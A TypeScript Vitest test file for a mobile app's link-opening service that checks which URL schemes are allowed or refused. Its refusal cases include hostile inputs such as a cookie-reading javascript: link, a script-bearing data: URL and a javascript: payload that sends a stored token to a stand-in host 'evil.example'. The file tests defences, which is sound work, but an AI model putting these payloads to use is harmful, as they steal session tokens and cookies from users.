import { afterEach, describe, expect, it, vi } from 'vitest';

const native = vi.hoisted(() => ({ on: false, openUrl: vi.fn(async () => ({ completed: true })) }));
vi.mock('@capacitor/core', async (importOriginal) => {
  const real = await importOriginal<typeof import('@capacitor/core')>();
  return { ...real, Capacitor: { ...real.Capacitor, isNativePlatform: () => native.on } };
});
vi.mock('@capacitor/app-launcher', () => ({ AppLauncher: { openUrl: native.openUrl } }));

const { LinkService, checkLink } = await import('./LinkService');

afterEach(() => {
  native.on = false;
  native.openUrl.mockClear();
});

describe('checkLink', () => {
  it.each([
    'https://www.instagram.com/shop',
    'http://example.com/a?b=c',
    'HTTPS://EXAMPLE.COM',
    'tel:+201001234567',
    'mailto:help@example.com?subject=&body=',
    'https://wa.me/201001234567',
    'whatsapp://send?phone=201001234567',
    'market://details?id=com.tarvex.seller',
  ])('opens %s', (link) => {
    expect(checkLink(link)).toEqual({ ok: true, url: link });
  });

  it.each([
    ['javascript:alert(document.cookie)', 'javascript'],
    ['file:///data/data/app/secret.db', 'file'],
    ['intent://scan/#Intent;scheme=zxing;end', 'intent'],
    ['data:text/html,<script>alert(1)</script>', 'data'],
    ['content://contacts/people/1', 'content'],
    ['sms:+201001234567', 'sms'],
  ])('refuses %s by its scheme alone', (link, scheme) => {
    const check = checkLink(link);
    expect(check).toEqual({ ok: false, reason: `Refused to open link of scheme ${scheme}` });
  });

  it.each(['', '   ', 'instagram.com/shop', '/HomeView'])('refuses %j, which is no absolute address', (link) => {
    expect(checkLink(link).ok).toBe(false);
  });
});

describe('LinkService.open', () => {
  it('logs a refused link by its scheme, never the link itself, and opens nothing', async () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => undefined);
    native.on = true;
    await expect(LinkService.open('javascript:fetch("https://evil.example/?t="+localStorage.kToken)')).resolves.toBe(
      false,
    );
    expect(warn).toHaveBeenCalledWith('Refused to open link of scheme javascript');
    expect(warn.mock.calls.flat().join(' ')).not.toContain('evil.example');
    expect(click).not.toHaveBeenCalled();
    expect(native.openUrl).not.toHaveBeenCalled();
  });

  it('in the browser opens web pages in a new tab without a way back, other schemes in place', async () => {
    const opened: { href: string; target: string; rel: string }[] = [];
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      opened.push({ href: this.href, target: this.target, rel: this.rel });
    });
    await LinkService.open('https://www.facebook.com/shop');
    await LinkService.open('tel:+20100');
    expect(opened).toEqual([
      { href: 'https://www.facebook.com/shop', target: '_blank', rel: 'noopener noreferrer' },
      { href: 'tel:+20100', target: '', rel: '' },
    ]);
  });

  it('on a device hands the link to the system and fails when no app takes it', async () => {
    native.on = true;
    await LinkService.open('mailto:help@example.com?subject=&body=');
    expect(native.openUrl).toHaveBeenCalledWith({ url: 'mailto:help@example.com?subject=&body=' });
    native.openUrl.mockResolvedValueOnce({ completed: false });
    await expect(LinkService.open('https://wa.me/2010')).rejects.toThrow('no app took the link');
  });
});
